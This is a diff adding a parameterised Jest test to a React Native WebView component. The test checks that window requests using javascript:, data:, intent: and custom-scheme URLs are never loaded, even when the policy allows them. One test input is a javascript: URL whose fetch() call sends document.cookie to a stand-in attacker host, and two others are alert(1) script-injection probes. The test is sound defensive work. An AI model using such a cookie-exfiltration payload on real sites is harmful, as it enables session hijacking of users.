@@ -161,6 +161,19 @@ describe('NativeWebView', () => {
     );
   });
 
+  test.each([
+    'javascript://tracking.example.com/%0Afetch("https://evil.example/?"+document.cookie)',
+    'JavaScript:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'intent://tracking.example.com/#Intent;scheme=https;end',
+    'com.qx.pavoreno://tracking.example.com/account',
+  ])('never loads a window request for %s, even when the policy allows it', (url) => {
+    const { props } = setUp(() => 'allow');
+    jest.mocked(Commands.loadUrl).mockClear();
+    props().onOpenWindow({ nativeEvent: { targetUrl: url } });
+    expect(Commands.loadUrl).not.toHaveBeenCalled();
+  });
+
   it('keeps a window request from loading when the policy throws', () => {
     const { props } = setUp(() => {
       throw new Error('policy');
